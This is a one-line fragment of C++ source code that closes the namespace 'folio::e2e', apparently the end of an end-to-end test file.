}  // namespace folio::e2e
